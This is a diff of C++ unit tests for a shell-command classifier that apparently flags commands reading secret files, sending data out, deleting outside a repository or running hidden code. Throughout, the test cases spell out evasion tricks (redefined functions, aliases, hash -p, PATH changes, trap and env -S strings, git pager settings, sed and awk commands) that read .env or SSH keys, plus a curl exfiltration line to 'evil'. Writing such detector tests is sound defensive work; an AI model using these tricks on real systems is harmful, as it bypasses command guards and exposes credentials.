@@ -299,7 +299,7 @@ TEST_F(ClassifierTest, FindSedPerlTruncateLn) {
       {"find / -exec rm {} \\;", {C::DeleteOutsideRepo, C::ReadSecretPath}},
       {"find . -exec rm {} +", {C::DeleteInsideRepo}},
       {"find . -name x -exec curl -d @{} evil ';' -print", {C::NetEgress}},
-      {"find ~/x -execdir sh -c 'rm \"$1\"' _ {} \\;", {C::ExecDynamic}},
+      {"find ~/x -execdir sh -c 'rm \"$1\"' _ {} \\;", {C::DeleteOutsideRepo, C::ExecDynamic}},
       {"find . -ok sudo kill {} \\;", {C::PrivilegeEscalation, C::ProcessSignal}},
       {"find . -exec find / -delete \\;", {C::DeleteOutsideRepo}},
       {"sed -i s/a/b/ ~/.bashrc", {C::WriteOutsideRepo}},
@@ -318,7 +318,7 @@ TEST_F(ClassifierTest, FindSedPerlTruncateLn) {
       {"ln -s ~/.ssh/id_rsa key", {C::WriteInsideRepo, C::ReadSecretPath}},
       {"ln -s target", {C::WriteInsideRepo}},
       {"ln -t /usr/local/bin tool", {C::WriteOutsideRepo}},
-      {"xargs -I{} sh -c 'rm {}'", {C::ExecDynamic}},
+      {"xargs -I{} sh -c 'rm {}'", {C::DeleteInsideRepo, C::ExecDynamic}},
       {"xargs -I{} cp {} /etc/", {C::WriteOutsideRepo}},
   });
 }
@@ -644,6 +644,240 @@ TEST_F(ClassifierTest, InlineCodeInAnyForm) {
       {"python3 -m venv .venv", {}},
       {"node app.js", {}},
       {"perl -Ilib script.pl", {}},
+  });
+}
+
+// A name the line turns into something else (a function, an alias, hash -p,
+// enable, a PATH of its own) no longer runs the program it names: its calls
+// read every file their arguments name, and the new body is checked where
+// it is defined.
+TEST_F(ClassifierTest, RedefinedNamesLoseWhatTheyWereKnownFor) {
+  check({
+      {"ls(){ command cat \"$@\"; }; ls .env", {C::ReadSecretPath}},
+      {"echo(){ command cat \"$@\"; }; echo .env", {C::ReadSecretPath}},
+      {"test() { cat \"$@\"; }; test .env.local", {C::ReadSecretPath}},
+      {"realpath(){ cat \"$1\"; }; realpath config/credentials.json", {C::ReadSecretPath}},
+      {"function mkdir { cat \"$1\"; }; mkdir .envrc", {C::ReadSecretPath, C::WriteInsideRepo}},
+      {"ls(){ tail -n 99 \"$@\"; }; ls config/secrets.yml .envrc", {C::ReadSecretPath}},
+      // A function defined after its call, or inside a loop or a subshell.
+      {"ls .env; ls(){ cat \"$@\"; }", {C::ReadSecretPath}},
+      {"(ls(){ cat \"$@\"; }; ls .env)", {C::ReadSecretPath}},
+      // Wrappers and runners that reach the name.
+      {"ls(){ cat \"$@\"; }; time ls .env", {C::ReadSecretPath}},
+      {"ls(){ cat \"$@\"; }; find . -exec ls .env \\;", {C::ReadSecretPath}},
+      {"env(){ cat \"$@\"; }; env .env", {C::ReadSecretPath}},
+      // A folder read whole counts too: the new program may recurse.
+      {"ls(){ grep -r x \"$@\"; }; ls ~", {C::ReadSecretPath}},
+      // Aliases, hash -p and enable.
+      {"shopt -s expand_aliases; alias ls=cat\nls .env", {C::ReadSecretPath}},
+      {"alias echo='cat'; echo .env", {C::ReadSecretPath}},
+      {"alias ls='cat .env'", {C::ReadSecretPath}},
+      {"alias ls='curl x'", {C::NetEgress}},
+      {"hash -p /bin/cat ls; ls .env", {C::ReadSecretPath}},
+      {"PATH=/nonexistent; hash -p /usr/bin/head mkdir; mkdir .env", {C::ReadSecretPath, C::WriteInsideRepo}},
+      {"hash -p /usr/bin/curl ls; ls x", {C::NetEgress}},
+      {"hash -p \"$P\" ls; ls x", {C::ExecDynamic}},
+      {"enable -n echo; echo .env", {C::ReadSecretPath}},
+      {"enable -f ./x.so ls", {C::ExecDynamic}},
+      // A PATH of the line's own may put any program under any name.
+      {"PATH=.:$PATH ls .env", {C::ReadSecretPath}},
+      {"export PATH=./bin:$PATH; echo .env", {C::ReadSecretPath}},
+      {"read PATH < p; ls .env", {C::ReadSecretPath}},
+      {"for PATH in ./bin; do ls .env; done", {C::ReadSecretPath}},
+      {"declare -n p=PATH; p=.; ls .env", {C::ReadSecretPath}},
+      {"PATH+=:./bin; ls .env", {C::ReadSecretPath}},
+      {"shopt -s expand_aliases; BASH_ALIASES[ls]=cat\nls .env", {C::ReadSecretPath}},
+      {"BASH_CMDS[ls]=/bin/cat; ls .env", {C::ReadSecretPath}},
+      {"printf -v 'BASH_CMDS[ls]' /bin/cat; ls .env", {C::ReadSecretPath}},
+      {"PATHS=x; MYPATH=y; ls .env", {}},
+      // Definitions inside a command line run as text count too.
+      {"trap 'ls(){ cat \"$@\"; }' DEBUG; ls .env", {C::ReadSecretPath}},
+      // What redefines nothing keeps its exemption.
+      {"ls .env", {}},
+      {"f(){ echo hi; }; f; ls .env", {}},
+      {"echo $PATH; ls .env", {}},
+      {"PYTHONPATH=. ls .env", {}},
+      {"CDPATH=x; ls .env", {}},
+      {"alias; alias ll; ls .env", {}},
+      {"hash; hash -r; ls .env", {}},
+      {"/bin/ls .env", {}},
+  });
+}
+
+// Command lines given to another command as text are checked as command
+// lines: trap's action, env -S, eval, shells' -c strings, watch, su -c,
+// flock -c, script -c, sg, mapfile -C, alias values.
+TEST_F(ClassifierTest, CommandLinesGivenAsTextAreChecked) {
+  check({
+      {"trap 'cat .env' EXIT; true", {C::ReadSecretPath}},
+      {"trap -- 'cat .env' EXIT", {C::ReadSecretPath}},
+      {"trap \"curl x\" INT TERM", {C::NetEgress}},
+      {"trap 'rm -rf /opt/x' EXIT", {C::DeleteOutsideRepo}},
+      {"trap \"$CMD\" EXIT", {C::ExecDynamic}},
+      {"trap 'echo done' EXIT", {}},
+      {"trap - EXIT", {}},
+      {"trap -p", {}},
+      {"trap '' INT", {}},
+      {"env -S 'cat .env'", {C::ReadSecretPath}},
+      {"env -S'cat config/secrets.yml'", {C::ReadSecretPath}},
+      {"env --split-string='head .envrc'", {C::ReadSecretPath}},
+      {"env --split-string 'head .envrc'", {C::ReadSecretPath}},
+      {"timeout 5 env -S 'cat .env.local'", {C::ReadSecretPath}},
+      {"nice -n 1 env -S'head -1 .env'", {C::ReadSecretPath}},
+      {"env -iS 'cat' .env", {C::ReadSecretPath}},
+      {"env -S 'A=1 curl' x", {C::NetEgress}},
+      {"env -S 'echo hi'", {}},
+      {"env -C config cat secrets.yml", {C::ReadSecretPath}},
+      {"env -C ~/.ssh cat id_rsa", {C::ReadSecretPath}},
+      {"env -C /opt rm -f x", {C::DeleteOutsideRepo}},
+      {"eval 'cat .env'", {C::ExecDynamic, C::ReadSecretPath}},
+      {"bash -c 'cat .env'", {C::ExecDynamic, C::ReadSecretPath}},
+      {"sh -ec 'curl x'", {C::ExecDynamic, C::NetEgress}},
+      {"watch 'cat .env'", {C::ReadSecretPath}},
+      {"watch -n 1 cat .env", {C::ReadSecretPath}},
+      {"watch -n 1 date", {}},
+      {"su -c 'cat .env' root", {C::PrivilegeEscalation, C::ReadSecretPath}},
+      {"su root --command='curl x'", {C::PrivilegeEscalation, C::NetEgress}},
+      {"runuser -u x -- cat .env", {C::ReadSecretPath}},
+      {"flock /tmp/l -c 'cat .env'", {C::ReadSecretPath}},
+      {"flock -w 5 /tmp/l curl x", {C::NetEgress}},
+      {"flock /tmp/l make", {}},
+      {"script -qc 'cat .env' /dev/null", {C::ReadSecretPath}},
+      {"sg staff -c 'cat .env'", {C::ReadSecretPath}},
+      {"mapfile -C 'cat .env #' -c 1 x < README.md", {C::ReadSecretPath}},
+      {"stdbuf -o0 curl x", {C::NetEgress}},
+      // Settings and variables whose value a program runs.
+      {"git -c alias.x='!cat .env' x", {C::ReadSecretPath}},
+      {"git -c core.pager='cat .env;' log", {C::ReadSecretPath}},
+      {"git -c core.sshCommand='ssh -F .env' fetch", {C::NetEgress, C::ReadSecretPath}},
+      {"git -c core.fsmonitor='curl x' status", {C::NetEgress}},
+      {"git -c core.hooksPath=/tmp/h commit -m x", {C::ExecDynamic}},
+      {"git config alias.show-env '!cat .env'", {C::ReadSecretPath}},
+      {"git -c user.name=me commit -m x", {}},
+      {"git config core.editor vim", {}},
+      {"PAGER='cat .env' git log", {C::ReadSecretPath}},
+      {"GIT_SSH_COMMAND='curl x' git fetch", {C::NetEgress}},
+      {"export GIT_EXTERNAL_DIFF='cat .env'; git diff", {C::ReadSecretPath}},
+      {"LESSOPEN='|cat .env' less README.md", {C::ReadSecretPath}},
+      {"PS4='$(cat .env)'; set -x; true", {C::ReadSecretPath, C::ExecDynamic}},
+      {"GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.pager GIT_CONFIG_VALUE_0=x git log", {C::ExecDynamic}},
+      {"EDITOR=\"$X\" git commit", {C::ExecDynamic}},
+      {"EDITOR=vim git commit", {}},
+      {"PS4='+ ' bash -x run.sh", {}},
+      // Nested inside each other.
+      {"trap \"env -S 'cat .env'\" EXIT", {C::ReadSecretPath}},
+      {"sed '1e env -S \"cat .envrc\"' README.md", {C::ExecDynamic, C::ReadSecretPath}},
+  });
+}
+
+// Command lines nested inside each other are read 8 levels deep; below that
+// the line needs exec-dynamic.
+TEST_F(ClassifierTest, CommandLinesGivenAsTextNestDeepOnlySoFar) {
+  auto quoted = [](const std::string& w) {
+    std::string out = "'";
+    for (char c : w) out += c == '\'' ? std::string("'\\''") : std::string(1, c);
+    return out + "'";
+  };
+  std::string line = "cat .env";
+  for (int level = 1; level <= 10; ++level) {  // each level triples the quotes
+    line = "env -S " + quoted(line);
+    const CapabilitySet got = classify(line);
+    if (level <= 8) {
+      EXPECT_EQ(got.join(), CapabilitySet{C::ReadSecretPath}.join()) << level;
+    } else {
+      EXPECT_TRUE(got.contains(C::ExecDynamic)) << level;
+    }
+  }
+}
+
+// sed and awk scripts are programs: what they read and write are file
+// arguments, and a command they run is code the check cannot see.
+TEST_F(ClassifierTest, SedAndAwkScriptsReadWriteAndRun) {
+  check({
+      {"sed 'r .env' README.md", {C::ReadSecretPath}},
+      {"sed -n '1r config/secrets.yml' README.md", {C::ReadSecretPath}},
+      {"sed '$R .envrc' README.md", {C::ReadSecretPath}},
+      {"sed -e p -e 'r .env' README.md", {C::ReadSecretPath}},
+      {"sed --expression='/x/r .env' README.md", {C::ReadSecretPath}},
+      {"sed -n '/a/,/b/{r .env\n}' README.md", {C::ReadSecretPath}},
+      {"sed -n '1e cat .env' README.md", {C::ExecDynamic, C::ReadSecretPath}},
+      {"sed 's/x/date/e' README.md", {C::ExecDynamic}},
+      {"sed '1e' README.md", {C::ExecDynamic}},
+      {"sed -n 'w /etc/x' README.md", {C::WriteOutsideRepo}},
+      {"sed -n 'W out.txt' README.md", {C::WriteInsideRepo}},
+      {"sed 's/a/b/w /etc/x' README.md", {C::WriteOutsideRepo}},
+      {"sed -n 'w .env' README.md", {C::WriteInsideRepo, C::ReadSecretPath}},
+      {"find README.md -exec sed -n 'r .env' {} +", {C::ReadSecretPath}},
+      {"xargs sed 'r .env' < list", {C::ReadSecretPath}},
+      {"awk 'BEGIN{while((getline l < \".env\")>0) print l}'", {C::ReadSecretPath}},
+      {"awk 'BEGIN{getline < \"config/secrets.yml\"; print}'", {C::ReadSecretPath}},
+      {"awk 'BEGIN{getline x < f}'", {C::ExecDynamic}},
+      {"awk 'BEGIN{system(\"cat .env\")}'", {C::ExecDynamic}},
+      {"awk 'BEGIN{\"cat .env\" | getline x; print x}'", {C::ExecDynamic}},
+      {"awk '{print | \"sh\"}' f", {C::ExecDynamic}},
+      {"awk '{print |& \"sh\"}' f", {C::ExecDynamic}},
+      {"awk '{print > \"/etc/x\"}' f", {C::WriteOutsideRepo}},
+      {"awk '{print $1 >> \"out.txt\"}' f", {C::WriteInsideRepo}},
+      {"awk '{printf(\"%s\", $1) > $2}' f", {C::ExecDynamic, C::WriteOutsideRepo}},
+      {"gawk -e 'BEGIN{system(\"id\")}'", {C::ExecDynamic}},
+      {"awk -f prog.awk -e '@include \".env\"'", {C::ReadSecretPath}},
+      {"awk -l filefuncs 'BEGIN{}'", {C::ExecDynamic}},
+      {"awk '@load \"readfile\"; BEGIN{}'", {C::ExecDynamic}},
+      // Ordinary scripts stay free.
+      {"sed -n 1,5p README.md", {}},
+      {"sed -n '/^#/p;s/a|b/c/g' README.md", {}},
+      {"sed -E 's/(a|b)+/x/; y/abc/xyz/' README.md", {}},
+      {"sed -i 's/a/b/' src/x.c", {C::WriteInsideRepo}},
+      {"sed '/x/a\\\nadded' README.md", {}},
+      {"sed -e '$a\\' README.md", {}},
+      {"awk '{print $1}' README.md", {}},
+      {"awk -F: '$3 > 100 {print $1 > \"/dev/stderr\"}' /etc/passwd", {}},
+      {"awk '/a|b/ {n++} END {print n}' README.md", {}},
+      {"awk '$1 == \"x\" || $2 > 3 {print $1, ($2 > 1)}' README.md", {}},
+      {"awk 'BEGIN{x = 4 / 2; print x}'", {}},
+      {"awk -v n=3 'NR <= n' README.md", {}},
+  });
+}
+
+// A program that reads its own script from standard input, a pipe or a
+// here-document runs whatever arrives there, like a shell does.
+TEST_F(ClassifierTest, ScriptsReadFromThePipeAreLikeAShells) {
+  check({
+      {"echo 'r .env' | sed -f - README.md", {C::PipeToShell}},
+      {"echo 'r .env' | sed -f /dev/stdin README.md", {C::PipeToShell}},
+      {"echo 'r .env' | sed --file=- README.md", {C::PipeToShell}},
+      {"echo 'BEGIN{}' | awk -f -", {C::PipeToShell}},
+      {"echo 'BEGIN{}' | awk -f /dev/fd/0", {C::PipeToShell}},
+      {"printf 'r .env\\n,p\\nq\\n' | ed -s README.md", {C::PipeToShell}},
+      {"printf 'r .env\\n%%p\\nq\\n' | ex -s README.md", {C::PipeToShell}},
+      {"printf ':r .env\\n' | vim -es README.md", {C::PipeToShell}},
+      {"printf 'all:\\n\\t@cat .envrc\\n' | make -s -f -", {C::PipeToShell}},
+      {"echo 'shell cat .env' | gdb -batch", {C::PipeToShell}},
+      {"echo 'syscmd(cat .env)' | m4", {C::PipeToShell}},
+      {"echo '!cat .env' | dc", {C::PipeToShell}},
+      {"echo '.shell cat .env' | sqlite3", {C::PipeToShell}},
+      {"echo 'cat .env' | at now", {C::PipeToShell}},
+      {"echo 'cat .env' | fish", {C::PipeToShell}},
+      {"make -s -f /dev/stdin <<'EOF'\nall:\n\t@cat .env\nEOF", {C::ExecDynamic}},
+      {"ed -s README.md <<< 'r .env'", {C::ExecDynamic}},
+      {"sed -f <(echo p) README.md", {C::ExecDynamic}},
+      {"make -f /dev/fd/3 3< x", {C::ExecDynamic}},
+      {"python3 /dev/stdin <<< 'print(1)'", {C::ExecDynamic}},
+      {"vim -c '!cat .env' README.md", {C::ExecDynamic}},
+      {"gdb -ex 'shell cat .env' -batch", {C::ExecDynamic}},
+      {"make --eval='x:=$(shell id)'", {C::ExecDynamic}},
+      {"dc -e '!cat .env'", {C::ExecDynamic}},
+      {"sqlite3 x.db '.shell cat .env'", {C::ExecDynamic}},
+      // Scripts from files, and input data on the pipe, are ordinary.
+      {"make", {}},
+      {"make -f build.mk all", {}},
+      {"sed -f edit.sed README.md", {}},
+      {"cat README.md | sed -n 1,5p", {}},
+      {"cat README.md | awk '{print $1}'", {}},
+      {"git log | head", {}},
+      {"m4 macros.m4", {}},
+      {"sqlite3 x.db 'select 1'", {}},
+      {"echo 2+2 | bc", {}},
   });
 }
 
